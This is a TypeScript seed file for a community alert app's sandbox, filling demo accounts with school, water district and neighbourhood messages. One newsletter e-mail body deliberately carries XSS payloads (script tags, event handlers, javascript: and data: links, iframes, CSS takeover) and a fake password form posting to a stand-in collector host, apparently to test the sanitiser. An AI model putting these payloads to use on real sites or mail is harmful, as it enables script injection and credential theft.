// The messages of the seed: three months of them for the demo profile, covering every kind and every
// awkward case a screen meets, a few for the other two accounts, and some sent to the number that
// groups reach but nobody has registered yet.
import { DAY, HOUR, MINUTE } from '../dates';
import type { Account, Attachment, Message, State } from '../state';
import { UNOWNED_PHONE, type SeededAccounts } from './accounts';
import { GROUP } from './groups';

/** The subject of the one e-mail whose body carries hostile markup, for the app's sanitiser to meet. */
export const HOSTILE_EMAIL_TITLE = 'Neighbourhood newsletter (July)';

// A body written to break out of any sanitiser that is not strict: every way of running script or
// taking over the page that an e-mail could carry, beside the harmless formatting that must survive.
// Each payload sets a marker on `window`, so a test can tell whether any of them ran.
export const HOSTILE_EMAIL_BODY = [
  '<p>Hello <em>neighbours</em>, here is the <strong>July newsletter</strong>.</p>',
  '<script>window.__wrenlyHostile = "script";</script>',
  '<img src="https://images.example.invalid/missing.png" onerror="window.__wrenlyHostile = \'onerror\'" alt="broken">',
  '<p onclick="window.__wrenlyHostile = \'onclick\'">Tap here for the details.</p>',
  '<a href="javascript:window.__wrenlyHostile = \'javascript-link\'">Open the calendar</a>',
  '<a href="JaVaScRiPt:window.__wrenlyHostile = \'mixed-case-link\'">Open the map</a>',
  '<a href="data:text/html;base64,PHNjcmlwdD53aW5kb3cuX193cmVubHlIb3N0aWxlPSdkYXRhJzwvc2NyaXB0Pg==">Open the flyer</a>',
  '<svg onload="window.__wrenlyHostile = \'svg-onload\'"><circle r="4"></circle></svg>',
  '<form action="https://collector.example.invalid/steal" method="post">',
  '<input name="password" type="password" placeholder="Confirm your password">',
  '<button type="submit">Confirm</button></form>',
  '<iframe src="https://frames.example.invalid/embed"></iframe>',
  '<object data="https://plugins.example.invalid/movie.swf"></object>',
  '<embed src="https://plugins.example.invalid/movie.swf">',
  '<style>body { display: none !important; }</style>',
  '<p style="position:fixed;top:0;left:0;width:100%;height:100%;background:#c00;z-index:9999">Styled takeover</p>',
  '<ul><li>The pool opens on Saturday.</li><li>The board meets on Tuesday.</li></ul>',
  '<table><tr><th>Event</th><th>Date</th></tr><tr><td>Picnic</td><td>July 20</td></tr>',
  '<tr><td>Movie night</td><td>July 27</td></tr></table>',
  '<img src="https://images.example.org/maple-grove/pool.jpg" alt="The pool">',
  '<p><a href="https://maplegrove.example.org/newsletter">Read the newsletter online</a></p>',
].join('\n');

/**
 * Written by hand, not derived from the HTML above, so an edit to one has to be repeated in the
 * other. It keeps the harmless parts (greeting, list, table and newsletter link) and none of the
 * payloads. The link's address is spelled out because plain text has no href to hold it.
 */
const HOSTILE_EMAIL_PLAIN = [
  'Hello neighbours, here is the July newsletter.',
  'The pool opens on Saturday. The board meets on Tuesday.',
  'Picnic: July 20. Movie night: July 27.',
  'Read the newsletter online: https://maplegrove.example.org/newsletter',
].join('\n');

/** The subjects of the messages that the reply, calendar and share screens meet; see sandbox/README.md. */
export const SEED_TITLES = {
  /** A text event whose subject and text hold commas, semicolons and line breaks. */
  textEvent: 'Saturday long run: 10 miles, easy pace; coffee after',
  /** A voice message with its recording, shareable. */
  shareableVoice: 'Pool opening moved to Sunday',
  /** An event whose `CalendarStart` is no date-time; its `CalendarEnd` is one. */
  unparsableStart: 'Spring concert: date to be announced',
} as const;

/**
 * The sender (`FromName`, group 107) of the only e-mail event whose subject is empty, and of no other
 * message: a subject cannot find it.
 */
export const UNTITLED_EVENT_SENDER = 'Oakridge Library Friends';

/** What the unparsable event answers as its `CalendarStart`. */
export const UNPARSABLE_START = 'To be announced';

/**
 * Body of the one demo message with several attachments. The pieces are joined with line breaks,
 * so the list that spans two array entries is still a single `ul`; dropping either entry would
 * leave the markup unbalanced.
 */
const FUNDRAISER_BODY = [
  '<h2>Spring Fundraiser</h2>',
  '<p>Dear Riverside families,</p>',
  '<p>Our <strong>spring fundraiser</strong> starts on <em>Monday</em>. Every order supports the new library corner.</p>',
  '<ul><li>The order form and price list are attached.</li><li>Orders are due back in two weeks.</li>',
  '<li>Pick-up is in the gym.</li></ul>',
  '<p>Questions? Visit <a href="https://riverside-pta.example.org/fundraiser">our fundraiser page</a>.</p>',
  '<p>Thank you!<br>The PTA board</p>',
].join('\n');

/**
 * The same letter as the HTML version, with headings and tags removed, list items turned into
 * dashes and the link's address written out. Nothing generates it, so both versions must be
 * changed together.
 */
const FUNDRAISER_PLAIN = [
  'Spring Fundraiser',
  'Dear Riverside families,',
  'Our spring fundraiser starts on Monday. Every order supports the new library corner.',
  '- The order form and price list are attached.',
  '- Orders are due back in two weeks.',
  '- Pick-up is in the gym.',
  'Questions? Visit our fundraiser page: https://riverside-pta.example.org/fundraiser',
  'Thank you! The PTA board',
].join('\n');

/**
 * A compact form of a message in which times are distances from the reset and most flags may be
 * left out. `messageFields` turns it into the stored shape and supplies the defaults, so a default
 * is changed there and not in the entries.
 */
interface SeedMessage {
  /**
   * The recipient. Only `seedMessages` reads it, for the account id; messages to the unowned
   * number have no account yet, which is why their type omits this field.
   */
  to: Account;
  /**
   * How long before the reset the message was sent, built from the `MINUTE`, `HOUR` and `DAY`
   * constants. A larger value means an older message, so sorting by descending `ago` gives oldest
   * first.
   */
  ago: number;
  /**
   * Key of the sending group, which also supplies the sender's name. Nothing here checks that the
   * recipient belongs to the group: the entries keep to the memberships laid down in
   * `seedMemberships` by hand.
   */
  group: number;
  /**
   * Besides being stored as the data type, this decides the recording: 'V' gets one by default,
   * while 'T' and 'E' are stored with 'none'.
   */
  kind: Message['dataType'];
  /**
   * Required but allowed to be empty, and stored as it stands with no substitute. Two demo
   * messages have no subject: a text from Maple Grove and the library's e-mail event.
   */
  title: string;
  /**
   * HTML for kind 'E', plain text for 'T' and 'V'.
   */
  content: string;
  /**
   * The text version of an HTML body. Left out, `content` is used for both, which suits texts and
   * voice messages; an e-mail without it would show its tags as plain text, so each e-mail in the
   * seed provides one.
   */
  plain?: string;
  /**
   * Stored as priority 'Y' when true and 'N' when false or left out.
   */
  important?: boolean;
  /**
   * Stored inverted, as `read`. An entry that says nothing counts as already read, so new mail has
   * to be marked explicitly.
   */
  unread?: boolean;
  /**
   * Looked at for kind 'V' only, where leaving it out means 'available'. Two old water district
   * messages use 'gone' for a voice message whose recording no longer exists. On a text or an
   * e-mail the value would be ignored.
   */
  recording?: Message['recording'];
  /**
   * Three cases: left out, no answer is wanted; 'requested', one is wanted and still missing; an
   * object, one was wanted and given. The object's `ago` counts back from the reset, not from the
   * message, so it must be smaller than the message's own `ago` or the answer would come before
   * the question.
   */
  reply?: 'requested' | { text: string; ago: number };
  /**
   * Left out, the message gets an empty list rather than undefined, so readers of a stored message
   * need no check for a missing one.
   */
  attachments?: Attachment[];
  /**
   * The event's start, counted from the reset (negative: in the past), and its length. `startText`
   * is answered as the start instead, as a service might send a start that is no date-time at all.
   */
  event?: { from: number; length: number; startText?: string };
  /**
   * Whether the message may be shared; sharing is off unless an entry turns it on.
   */
  share?: boolean;
}

/**
 * Builds a new list on each call, so the entries and their attachment arrays are not carried over
 * from one reset to the next. Entries hold offsets and no dates, and therefore need no knowledge
 * of when the reset happens.
 */
function demoMessages(demo: Account): SeedMessage[] {
  // Fills in the recipient once for the whole list. The parameter type leaves out `to`, so an
  // entry that tried to name another account would not type-check.
  const m = (fields: Omit<SeedMessage, 'to'>): SeedMessage => ({ to: demo, ...fields });
  // The order here is roughly newest first but carries no meaning (the 5-hour entry stands before
  // the 47-minute one), since `seedMessages` sorts by `ago`. Changing an `ago` can move a message
  // past others in that sort and so change the ids of several messages.
  return [
    m({
      ago: 4 * MINUTE,
      group: GROUP.mapleGrove,
      kind: 'V',
      title: 'Snow removal tonight',
      content: 'Plows will clear every street from 10 pm tonight. Please move your cars off the street.',
      important: true,
      unread: true,
    }),
    m({
      ago: 5 * HOUR,
      group: GROUP.runners,
      kind: 'T',
      title: SEED_TITLES.textEvent,
      // Commas, semicolons, line breaks and more than 75 characters a line: what a calendar file escapes
      // and folds.
      content: [
        'Meet at the Towpath Lane trailhead, 6 a.m. sharp; we start on time, whatever the weather says.',
        'Route: the river loop, then the bluffs; water at mile 5, so bring a gel or two.',
        'Rain or shine, unless there is lightning.',
      ].join('\n'),
      event: { from: 2 * DAY, length: 2 * HOUR },
      share: true,
    }),
    m({
      ago: 47 * MINUTE,
      group: GROUP.riverside,
      kind: 'E',
      title: 'Spring Fundraiser Packet',
      content: FUNDRAISER_BODY,
      plain: FUNDRAISER_PLAIN,
      unread: true,
      share: true,
      attachments: [
        { name: 'Order form.txt', file: 'order-form.txt' },
        { name: 'Price list.txt', file: 'price-list.txt' },
        { name: 'Flyer (not uploaded yet)', file: '' },
      ],
    }),
    m({
      ago: 3 * HOUR,
      group: GROUP.mapleGrove,
      kind: 'E',
      title: HOSTILE_EMAIL_TITLE,
      content: HOSTILE_EMAIL_BODY,
      plain: HOSTILE_EMAIL_PLAIN,
      unread: true,
    }),
    m({
      ago: 26 * HOUR,
      group: GROUP.riverside,
      kind: 'T',
      title: 'Field trip chaperones needed',
      content: 'We need four parent chaperones for the zoo trip on Friday. Reply if you can help.',
      unread: true,
      reply: 'requested',
    }),
    m({
      ago: 1 * DAY + 2 * HOUR,
      group: GROUP.library,
      kind: 'E',
      title: '',
      content:
        '<p>The <strong>Friends of the Library book sale</strong> runs all weekend in the community room.</p><p>Paperbacks $1, hardcovers $2.</p>',
      plain:
        'The Friends of the Library book sale runs all weekend in the community room. Paperbacks $1, hardcovers $2.',
      event: { from: 4 * DAY, length: 6 * HOUR },
    }),
    m({
      ago: 2 * DAY + 3 * HOUR,
      group: GROUP.mapleGrove,
      kind: 'E',
      title: 'Annual meeting',
      content:
        '<p>The <strong>annual meeting</strong> of the association takes place in the clubhouse.</p><p>Agenda: budget, pool hours, board election.</p>',
      plain:
        'The annual meeting of the association takes place in the clubhouse. Agenda: budget, pool hours, board election.',
      event: { from: 12 * DAY, length: 2 * HOUR },
      share: true,
    }),
    m({
      ago: 3 * DAY + 5 * HOUR,
      group: GROUP.water,
      kind: 'V',
      title: 'Scheduled water shut-off',
      content: 'Water service on Oak and Pine will be off on Thursday from 9 am to 1 pm for repairs.',
      important: true,
    }),
    m({
      ago: 4 * DAY + 2 * HOUR,
      group: GROUP.riverside,
      kind: 'T',
      title: 'RSVP: Teacher appreciation lunch',
      content: 'Will you help with the teacher appreciation lunch next week? Please reply.',
      reply: { text: 'Count me in. I will bring a fruit salad.', ago: 3 * DAY + 20 * HOUR },
    }),
    m({
      ago: 5 * DAY + 6 * HOUR,
      group: GROUP.mapleGrove,
      kind: 'T',
      title: '',
      content: 'Reminder: yard waste pickup is on Wednesday.',
    }),
    m({
      ago: 5 * DAY + 20 * HOUR,
      group: GROUP.mapleGrove,
      kind: 'V',
      title: SEED_TITLES.shareableVoice,
      content: 'Because of the storm forecast, the pool opens on Sunday at noon instead of Saturday.',
      share: true,
    }),
    m({
      ago: 6 * DAY,
      group: GROUP.water,
      kind: 'T',
      title: 'Boil water notice lifted',
      content: 'The boil water notice for the north side has been lifted. Tap water is safe to drink.',
      share: true,
    }),
    m({
      ago: 7 * DAY + 3 * HOUR,
      group: GROUP.riverside,
      kind: 'T',
      title: SEED_TITLES.unparsableStart,
      content: 'The spring concert moves to the new auditorium. We will confirm the date soon.',
      event: { from: 30 * DAY, length: 2 * HOUR, startText: UNPARSABLE_START },
    }),
    m({
      ago: 8 * DAY + 7 * HOUR,
      group: GROUP.riverside,
      kind: 'V',
      title: 'School closed: weather',
      content: 'Riverside Elementary is closed today because of icy roads.',
      important: true,
    }),
    m({
      ago: 9 * DAY + 4 * HOUR,
      group: GROUP.mapleGrove,
      kind: 'E',
      title: 'Pool pass renewal',
      content: '<p>Pool passes for the summer can be renewed <em>now</em>. The form is attached.</p>',
      plain: 'Pool passes for the summer can be renewed now. The form is attached.',
      attachments: [{ name: 'Renewal form.txt', file: 'renewal-form.txt' }],
      share: true,
    }),
    m({
      ago: 11 * DAY + 2 * HOUR,
      group: GROUP.water,
      kind: 'V',
      title: 'Main break on Elm Street',
      content: 'A water main broke on Elm Street. Crews are on site; expect low pressure tonight.',
      recording: 'gone',
    }),
    m({
      ago: 13 * DAY,
      group: GROUP.riverside,
      kind: 'T',
      title: 'Picture day is Thursday',
      content: 'Picture day is this Thursday. Order forms went home in backpacks.',
      unread: true,
    }),
    m({
      ago: 15 * DAY + 9 * HOUR,
      group: GROUP.mapleGrove,
      kind: 'T',
      title: 'Clubhouse closed for maintenance',
      content: 'The clubhouse is closed on Saturday for floor refinishing.',
    }),
    m({
      ago: 17 * DAY + 1 * HOUR,
      group: GROUP.water,
      kind: 'E',
      title: 'Your quarterly water report',
      content: '<p>The quarterly <strong>water quality report</strong> is attached.</p>',
      plain: 'The quarterly water quality report is attached.',
      attachments: [{ name: 'Water quality report.txt', file: 'water-quality.txt' }],
    }),
    m({
      ago: 19 * DAY + 3 * HOUR,
      group: GROUP.riverside,
      kind: 'V',
      title: 'Early dismissal Friday',
      content: 'School lets out at 12:30 on Friday for teacher training.',
    }),
    m({
      ago: 22 * DAY + 5 * HOUR,
      group: GROUP.mapleGrove,
      kind: 'T',
      title: 'Lost dog near the playground',
      content: 'A brown terrier named Biscuit was last seen near the playground. Call 217-555-0150 if found.',
      share: true,
    }),
    m({
      ago: 25 * DAY,
      group: GROUP.riverside,
      kind: 'E',
      title: 'Book fair volunteers',
      content:
        '<p>The book fair needs volunteers. <strong>Reply</strong> with the afternoon that suits you.</p>',
      plain: 'The book fair needs volunteers. Reply with the afternoon that suits you.',
      reply: { text: 'I can help on Tuesday afternoon.', ago: 24 * DAY + 18 * HOUR },
    }),
    m({
      ago: 28 * DAY + 8 * HOUR,
      group: GROUP.water,
      kind: 'T',
      title: 'Hydrant flushing this week',
      content: 'Hydrants in your area are flushed this week. Water may look cloudy for a short while.',
    }),
    m({
      ago: 31 * DAY,
      group: GROUP.mapleGrove,
      kind: 'V',
      title: 'Board election results',
      content: 'The new board members are Ana Reyes, Tom Becker and Li Wen. Thank you for voting.',
    }),
    m({
      ago: 34 * DAY + 4 * HOUR,
      group: GROUP.riverside,
      kind: 'T',
      title: 'Spirit week schedule',
      content: 'Monday pajamas, Tuesday crazy hair, Wednesday team colours.',
    }),
    m({
      ago: 38 * DAY + 6 * HOUR,
      group: GROUP.mapleGrove,
      kind: 'E',
      title: 'Community garden plots available',
      content: '<p>Six <em>garden plots</em> are free this season. First come, first served.</p>',
      plain: 'Six garden plots are free this season. First come, first served.',
      share: true,
    }),
    m({
      ago: 41 * DAY,
      group: GROUP.water,
      kind: 'T',
      title: 'Rate change notice',
      content: 'Water rates change on the first of next month. Details are on your next bill.',
      important: true,
    }),
    m({
      ago: 45 * DAY + 2 * HOUR,
      group: GROUP.riverside,
      kind: 'E',
      title: 'Parent-teacher conferences',
      content: '<p>Conferences are held in the library. Sign up at the front office.</p>',
      plain: 'Conferences are held in the library. Sign up at the front office.',
      event: { from: -38 * DAY, length: 3 * HOUR },
    }),
    m({
      ago: 50 * DAY,
      group: GROUP.mapleGrove,
      kind: 'V',
      title: 'Street resurfacing',
      content: 'Maple Grove Parkway is resurfaced next week. Expect detours.',
    }),
    m({
      ago: 55 * DAY + 5 * HOUR,
      group: GROUP.riverside,
      kind: 'T',
      title: 'Lunch menu update',
      content: 'The lunch menu for next month is on the school website.',
    }),
    m({
      ago: 60 * DAY + 1 * HOUR,
      group: GROUP.water,
      kind: 'V',
      title: 'Emergency: pressure loss',
      content: 'Pressure loss across the district. Do not drink tap water until further notice.',
      important: true,
      recording: 'gone',
    }),
    m({
      ago: 66 * DAY,
      group: GROUP.mapleGrove,
      kind: 'T',
      title: 'Welcome to Maple Grove alerts',
      content: 'You will now receive alerts from the Maple Grove Community Association.',
    }),
    m({
      ago: 72 * DAY + 3 * HOUR,
      group: GROUP.riverside,
      kind: 'T',
      title: 'Welcome back to school',
      content: 'Welcome back! The first day of school is Monday.',
    }),
    m({
      ago: 79 * DAY,
      group: GROUP.water,
      kind: 'E',
      title: 'Paperless billing',
      content: '<p>Switch to <strong>paperless billing</strong> on our website.</p>',
      plain: 'Switch to paperless billing on our website.',
    }),
    m({
      ago: 85 * DAY + 2 * HOUR,
      group: GROUP.mapleGrove,
      kind: 'T',
      title: 'Holiday light contest',
      content: 'Enter the holiday light contest by the 15th.',
      share: true,
    }),
    m({
      ago: 88 * DAY,
      group: GROUP.riverside,
      kind: 'T',
      title: 'Registration reminder',
      content: 'Registration for next year closes on Friday.',
    }),
    // Older than the listed 90 days: stored, but never in the list.
    m({
      ago: 95 * DAY,
      group: GROUP.mapleGrove,
      kind: 'T',
      title: 'Spring clean-up day',
      content: 'Spring clean-up day is Saturday.',
    }),
  ];
}

/**
 * Messages for the second profile and the anonymous account. Some repeat a demo message, as when
 * one group message reaches several members, but each is a separate record with its own state: the
 * lifted boil water notice is read and shareable for the demo, unread and not shareable for the
 * anonymous account. The other three seeded accounts receive nothing.
 */
function otherMessages(second: Account, anonymous: Account): SeedMessage[] {
  // Each entry names its own recipient because the list serves two accounts. As with the demo's
  // list, position matters only between entries with an equal `ago`.
  return [
    {
      to: second,
      ago: 5 * MINUTE,
      group: GROUP.mapleGrove,
      kind: 'V',
      title: 'Snow removal tonight',
      content: 'Plows will clear every street from 10 pm tonight. Please move your cars off the street.',
      important: true,
      unread: true,
    },
    {
      to: second,
      ago: 10 * MINUTE,
      group: GROUP.soccer,
      kind: 'T',
      title: 'Practice moved to Field 2',
      content: 'Tonight’s practice is on Field 2.',
      unread: true,
    },
    {
      to: second,
      ago: 3 * DAY,
      group: GROUP.soccer,
      kind: 'E',
      title: 'Uniform pickup',
      content: '<p>Uniforms can be picked up at the <strong>equipment shed</strong> on Saturday.</p>',
      plain: 'Uniforms can be picked up at the equipment shed on Saturday.',
    },
    {
      to: second,
      ago: 7 * DAY,
      group: GROUP.soccer,
      kind: 'T',
      title: 'Game cancelled: lightning',
      content: 'Today’s game is cancelled because of lightning.',
      important: true,
    },
    {
      to: second,
      ago: 15 * DAY + 9 * HOUR,
      group: GROUP.mapleGrove,
      kind: 'T',
      title: 'Clubhouse closed for maintenance',
      content: 'The clubhouse is closed on Saturday for floor refinishing.',
    },
    {
      to: second,
      ago: 20 * DAY,
      group: GROUP.soccer,
      kind: 'V',
      title: 'Tournament schedule',
      content: 'The spring tournament starts at 8 am on Saturday.',
      reply: 'requested',
    },
    {
      to: second,
      ago: 40 * DAY,
      group: GROUP.soccer,
      kind: 'T',
      title: 'Season registration open',
      content: 'Registration for the season is open.',
    },
    {
      to: anonymous,
      ago: 3 * DAY + 5 * HOUR,
      group: GROUP.water,
      kind: 'V',
      title: 'Scheduled water shut-off',
      content: 'Water service on Oak and Pine will be off on Thursday from 9 am to 1 pm for repairs.',
      important: true,
    },
    {
      to: anonymous,
      ago: 6 * DAY,
      group: GROUP.water,
      kind: 'T',
      title: 'Boil water notice lifted',
      content: 'The boil water notice for the north side has been lifted. Tap water is safe to drink.',
      unread: true,
    },
  ];
}

/**
 * What the messages sent to the unowned number say, newest first: the anonymous account registered
 * for that number finds them in its list.
 */
export const UNOWNED_PHONE_TITLES = [
  'Street sweeping tomorrow',
  'Scheduled water shut-off',
  'Hydrant flushing this week',
] as const;

/**
 * Messages for a phone number without an account, hence the type without `to`. They come from
 * Maple Grove and the water district, the two groups that hold this number in `seedGroups`.
 */
function unownedPhoneMessages(): Omit<SeedMessage, 'to'>[] {
  // Must be kept oldest first by hand, because this list is not sorted before it is stored: 12
  // days, then 3 days 5 hours, then 2 hours. `UNOWNED_PHONE_TITLES` runs newest first, so its
  // indexes count down here from 2 to 0.
  return [
    {
      ago: 12 * DAY,
      group: GROUP.water,
      kind: 'T',
      title: UNOWNED_PHONE_TITLES[2],
      content: 'Hydrants in your area are flushed this week. Water may look cloudy for a short while.',
    },
    {
      ago: 3 * DAY + 5 * HOUR,
      group: GROUP.water,
      kind: 'V',
      title: UNOWNED_PHONE_TITLES[1],
      content: 'Water service on Oak and Pine will be off on Thursday from 9 am to 1 pm for repairs.',
      important: true,
    },
    {
      ago: 2 * HOUR,
      group: GROUP.mapleGrove,
      kind: 'T',
      title: UNOWNED_PHONE_TITLES[0],
      content: 'Street sweeping starts at 7 am tomorrow on the north side. Please park in driveways.',
      unread: true,
    },
  ];
}

/**
 * Expands one seed entry into a full message except for the id and the recipient, which lets
 * delivered and waiting messages share it. It reads `state.resetAt` and `state.groups` and changes
 * nothing, so the groups must already be in place when it runs.
 */
function messageFields(
  state: State,
  seedMessage: Omit<SeedMessage, 'to'>,
): Omit<Message, 'id' | 'recipientId'> {
  // Every message is measured from the same stored moment, not from the clock, so the gaps between
  // messages are exact. With a reset at noon, an `ago` of 26 hours gives 10:00 on the previous
  // day.
  const sentAt = state.resetAt - seedMessage.ago;
  // Undefined for most messages; both calendar fields then end up null. The start is rounded up,
  // never down: with a reset at 10:20 and `from` of two days, it falls at 11:00 two days later,
  // while a reset at exactly 10:00 leaves it at 10:00. A negative `from` works the same way and
  // gives a past event.
  const event = seedMessage.event;
  // Events start on the hour, as people schedule them.
  const eventStart = event ? Math.ceil((state.resetAt + event.from) / HOUR) * HOUR : null;
  // Counted from the rounded start, so the length stays exact: a two-hour event starting at 11:00
  // ends at 13:00. It uses the computed start even when `startText` replaces it in the answer,
  // which is how the spring concert has an unreadable start beside a real end. The second test
  // repeats the first only so that TypeScript knows `event` is defined.
  const calendarEnd = eventStart !== null && event ? eventStart + event.length : null;
  // `responseNeeded` stays true after an answer is given; only `response` and `responseAt` tell
  // the two cases apart. For the teacher lunch, sent 4 days 2 hours ago and answered 3 days 20
  // hours ago, the answer is dated 6 hours after the message.
  const reply = seedMessage.reply;
  // The sender's name is copied from the group, with a fixed name if the key is unknown, so a
  // wrong key raises no error. `UNTITLED_EVENT_SENDER` repeats the library group's name as a
  // literal and has to follow if that group is renamed. For `calendarStart`, `startText` wins over
  // the computed time, and without an event the result is null.
  return {
    groupKey: seedMessage.group,
    fromName: state.groups.get(seedMessage.group)?.name ?? 'Corvane',
    sentAt,
    title: seedMessage.title,
    content: seedMessage.content,
    contentPlain: seedMessage.plain ?? seedMessage.content,
    dataType: seedMessage.kind,
    priority: seedMessage.important ? 'Y' : 'N',
    read: !seedMessage.unread,
    recording: seedMessage.kind === 'V' ? (seedMessage.recording ?? 'available') : 'none',
    responseNeeded: reply !== undefined,
    response: typeof reply === 'object' ? reply.text : null,
    responseAt: typeof reply === 'object' ? state.resetAt - reply.ago : null,
    attachments: seedMessage.attachments ?? [],
    calendarStart: event?.startText ?? eventStart,
    calendarEnd,
    allowShare: seedMessage.share ?? false,
  };
}

export function seedMessages(state: State, { demo, second, anonymous }: SeededAccounts): void {
  // Delivered oldest first across every recipient, so that ids grow with time, as the service's do.
  const all = [...demoMessages(demo), ...otherMessages(second, anonymous)].sort((a, b) => b.ago - a.ago);
  for (const seedMessage of all) {
    state.messages.add({ ...messageFields(state, seedMessage), recipientId: seedMessage.to.id });
  }
  // After the others, so that their ids stay as they were before these were added.
  for (const seedMessage of unownedPhoneMessages()) {
    state.messages.addWaiting(UNOWNED_PHONE, messageFields(state, seedMessage));
  }
}
